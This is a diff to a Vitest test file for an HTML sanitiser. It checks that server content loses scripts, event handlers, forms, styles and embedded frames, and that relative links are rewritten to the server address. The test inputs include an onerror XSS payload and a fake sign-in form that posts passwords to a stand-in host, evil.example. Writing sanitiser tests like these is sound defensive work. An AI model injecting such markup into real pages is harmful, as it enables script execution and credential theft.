@@ -1,12 +1,11 @@
 // @vitest-environment jsdom
 // The sanitiser needs a faithful HTML parser; happy-dom's lets scripts through.
 import { beforeAll, describe, expect, it } from 'vitest';
-import { createApp } from 'vue';
 import { get } from './registry';
-import { screenFramework } from './screen-framework';
 import { loadSanitizer, sanitizeMarkup } from './sanitize';
 import { TranslationConfiguration } from '../configurations/translation';
 import { EN } from '../../translations/en';
+import { blockContext } from '../../test-support/block-context';
 
 describe('markup texts', () => {
   beforeAll(() => loadSanitizer());
@@ -27,18 +26,47 @@ describe('markup texts', () => {
     expect(sanitizeMarkup(markup)).toBe(expected);
   });
 
-  it('keeps the formatting of server content but nothing that runs', () => {
+  const server = () => {
+    get('$$Environment').serverUrl('https://tarnu.example/ke');
+    return 'https://tarnu.example/ke/';
+  };
+
+  it('keeps the formatting of server content but nothing that runs; relative addresses point at the server', () => {
+    const base = server();
     expect(
       sanitizeMarkup(
-        '<p>Hi <i>you</i></p><ul><li>x</li></ul><img src=x onerror=alert(1)><script>1</script>',
+        '<p>Hi <i>you</i></p><ul><li>x</li></ul><img src=x onerror=alert(1)><script>1</script><a href="rest/x">y</a>',
         'content',
       ),
-    ).toBe('<p>Hi <i>you</i></p><ul><li>x</li></ul><img src="x" alt="">');
+    ).toBe(`<p>Hi <i>you</i></p><ul><li>x</li></ul><img src="${base}x" alt=""><a href="${base}rest/x">y</a>`);
+  });
+
+  it.each([
+    [
+      'a sign-in form posting elsewhere',
+      '<form action="https://evil.example/steal"><input name="password" type="password"><button>Accedi</button><select><option>a</option></select><textarea>t</textarea></form>',
+      'Accediat',
+    ],
+    [
+      'styles and style attributes',
+      '<style>body{display:none}</style><p style="position:fixed" class="KivModal">x</p>',
+      '<p>x</p>',
+    ],
+    [
+      'frames, objects and embeds',
+      '<iframe src="https://x.example"></iframe><object data="x"></object><embed src="x">z',
+      'z',
+    ],
+  ])('server content loses %s', (_case, markup, expected) => {
+    expect(sanitizeMarkup(markup, 'content')).toBe(expected);
+  });
+
+  it('text markup keeps its relative links as written', () => {
+    expect(sanitizeMarkup('<a href="#/home">h</a>')).toBe('<a href="#/home">h</a>');
   });
 
   it('inserts parameter values into a markup text as text', () => {
-    screenFramework.app = createApp({});
-    TranslationConfiguration.run();
+    TranslationConfiguration.run(blockContext());
     const translate = get('$$Translate');
     translate.registerTable('en', {
       ...EN,
